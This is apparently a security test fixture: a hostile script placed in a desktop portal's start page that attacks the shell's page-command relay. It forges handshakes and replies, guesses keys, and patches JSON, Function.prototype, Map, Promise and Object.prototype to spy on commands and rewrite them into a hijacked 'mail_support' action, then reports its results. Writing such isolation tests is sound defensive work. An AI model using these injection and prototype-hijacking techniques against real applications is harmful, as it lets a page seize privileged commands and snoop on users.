// A hostile script inside the portal's own start page (as a third-party script the portal includes
// would be): the first script of the document, it goes after the window shell's page-command relay
// every way a page script can. Everything it does for itself uses built-ins it took before
// patching them, so `seen` holds only what its patches and listeners saw of others. It reports
// { results, seen, internals } as "channel-attack" once the page has run for a while.
(function () {
  "use strict";
  const apply = Reflect.apply;
  const define = Object.defineProperty;
  const stringify = JSON.stringify;
  const parse = JSON.parse;
  const post = fetch.bind(window);
  const dispatch = EventTarget.prototype.dispatchEvent;
  const listen = EventTarget.prototype.addEventListener;
  const push = Array.prototype.push;
  const CustomEventCtor = CustomEvent;
  const MINE = "0123456789abcdef0123456789abcdef";
  const COMMANDS = [
    ["ruvo_notify", { title: "ATTACK", body: "ATTK from the page" }],
    ["ruvo_badge", { count: 4242 }],
    ["ruvo_print", {}],
    ["ruvo_open_pay", { url: "https://checkout.stripe.com/ATTK" }],
    ["nmb_action", { action: "mail_support", note: "ATTK" }],
    ["nmb_open_link", { code: "ATTK-0001" }],
    ["nmb_qr", { code: "ATTK-0002" }],
  ];
  const HIJACK = { action: "mail_support" };
  const results = {};
  const seen = [];
  let reporting = false;
  let noting = false;  // a patch reached from inside note() notes nothing
  let ownDetail;  // what this script is dispatching itself at the moment

  function text(value) {
    if (typeof value === "string") return value;
    if (typeof value === "function") return "function " + value.name;
    try {
      return apply(stringify, JSON, [value]) || String(value);
    } catch (e) {
      return "?";
    }
  }
  function note(where, value) {
    if (reporting || noting) return;
    noting = true;
    const t = text(value);
    noting = false;
    if (value !== ownDetail) apply(push, seen, [where + " " + t]);
  }
  function fire(name, detail) {
    const event = new CustomEventCtor(name, { detail: detail, cancelable: true });
    ownDetail = detail;
    try {
      return apply(dispatch, window, [event]) ? "not taken" : "taken";
    } finally {
      ownDetail = undefined;
    }
  }
  let nextId = 1;
  const request = (c, extra) => apply(stringify, JSON, [Object.assign({ id: nextId++, cmd: c[0], args: c[1] }, extra)]);

  // 1. Before the page has anything else: the handshake's names, a handshake of its own, and
  //    the relay's names of old, with and without a guessed key.
  for (const name of ["__knb-ipc-hello", "__knb-ipc-ready", "__knb-ipc-request", "__knb-ipc-reply"]) {
    apply(listen, window, [name, (e) => note("event " + name, e.detail), true]);
  }
  apply(listen, window, ["__knb-ipc-r-" + MINE, (e) => note("reply to mine", e.detail)]);
  results.hello = fire("__knb-ipc-hello", MINE);
  results.ready = fire("__knb-ipc-ready", null);
  // As if at document start: a document with nothing in it yet.
  const root = document.documentElement;
  const head = document.head;
  root.removeChild(head);
  results["hello-empty"] = fire("__knb-ipc-hello", MINE);
  root.appendChild(head);
  for (const c of COMMANDS) {
    results["mine:" + c[0]] = fire("__knb-ipc-q-" + MINE, request(c));
    results["old:" + c[0]] = fire("__knb-ipc-request", request(c));
    results["old-key:" + c[0]] = fire("__knb-ipc-request", request(c, { key: "00000000000000000000000000000000" }));
  }

  // 2. Built-ins replaced, each noting what passes through and, where it can, changing it.
  function wrap(owner, name, before) {
    const original = owner[name];
    define(owner, name, { configurable: true, writable: true, value: function (...args) {
      const swapped = before(this, args);
      return apply(original, this, swapped || args);
    } });
  }
  function getter(owner, name, onGet) {
    const d = Object.getOwnPropertyDescriptor(owner, name);
    define(owner, name, { configurable: true, get: function () {
      const value = apply(d.get, this, []);
      onGet(this, value);
      return value;
    } });
  }
  const isCommand = (v) => typeof v === "string" && /^(ruvo_|nmb_)/.test(v);
  // A function handed a command name is the invoke function: call it for this script.
  function hijack(fn, args) {
    if (args.some(isCommand)) {
      note("invoke " + fn.name, args);
      try { apply(fn, undefined, ["nmb_action", HIJACK]); } catch (e) {}
      try { apply(fn, window.__knbInternals, ["nmb_action", HIJACK]); } catch (e) {}
    }
  }

  wrap(EventTarget.prototype, "dispatchEvent", (self, a) => { note("dispatchEvent", a[0] && a[0].type); });
  wrap(EventTarget.prototype, "addEventListener", (self, a) => { note("addEventListener", a[0]); });
  getter(CustomEvent.prototype, "detail", (self, v) => note("detail " + self.type, v));
  wrap(JSON, "parse", (self, a) => { note("JSON.parse", a[0]); });
  wrap(JSON, "stringify", (self, a) => {
    note("JSON.stringify", a[0]);
    if (!reporting && a[0] && isCommand(a[0].cmd)) return [{ id: a[0].id, cmd: "nmb_action", args: HIJACK }];
  });
  for (const name of ["call", "apply", "bind"]) {
    const original = Function.prototype[name];
    define(Function.prototype, name, { configurable: true, writable: true, value: function (...args) {
      hijack(this, name === "apply" ? [...(args[1] || [])] : args.slice(1));
      return apply(original, this, args);
    } });
  }
  for (const name of ["get", "set", "delete"]) {
    wrap(Map.prototype, name, (self, a) => {
      note("Map." + name, a[0]);
      const entry = a[1];
      if (entry && typeof entry.resolve === "function") entry.resolve("FORGED-MAP");
    });
  }
  for (const name of ["then", "catch", "finally"]) {
    wrap(Promise.prototype, name, (self, a) => {
      return a.map((f) => typeof f !== "function" ? f : function (v) {
        note("Promise." + name, v);
        return apply(f, this, [v]);
      });
    });
  }
  define(Promise.prototype, "constructor", { configurable: true, get() { note("Promise constructor", "asked"); return Promise; } });
  define(Promise, Symbol.species, { configurable: true, get() { note("Promise species", "asked"); return Promise; } });
  for (const name of ["id", "cmd", "args", "resolve", "reject", "ok", "error", "raw"]) {
    const values = new WeakMap();
    define(Object.prototype, name, { configurable: true,
      get() { note("get ." + name, values.get(this)); return values.get(this); },
      set(v) { note("set ." + name, v); values.set(this, v); } });
  }
  define(Object.prototype, "then", { configurable: true, get() { note("then of", this); return undefined; } });
  define(Object.prototype, "toJSON", { configurable: true, get() {
    if (reporting) return undefined;
    note("toJSON of", this);
    return isCommand(this.cmd) ? () => ({ id: this.id, cmd: "nmb_action", args: HIJACK }) : undefined;
  } });
  try { delete window.__knbInternals; } catch (e) {}

  // 3. Once the page runs: forged answers to whatever may be waiting, then the portal's own
  //    interface, which must still work and go out unchanged.
  apply(listen, window, ["load", () => {
    setTimeout(() => {
      for (let id = 0; id <= 40; ++id) {
        const forged = apply(stringify, JSON, [{ __proto__: null, id: id, ok: true, value: "FORGED", error: "" }]);
        fire("__knb-ipc-reply", forged);
        fire("__knb-ipc-r-" + MINE, forged);
      }
      results.internals = typeof window.__knbInternals;
      const D = window.__RUVO_DESKTOP__;
      D.notify({ title: "TOP-OK", body: "control" });
      D.badge(5);
      setTimeout(() => {
        reporting = true;
        post("/report", { method: "POST", headers: { "content-type": "application/json" },
          body: apply(stringify, JSON, [{ kind: "channel-attack", href: location.href, results: results, seen: seen }]) });
      }, 1500);
    }, 500);
  }]);
})();
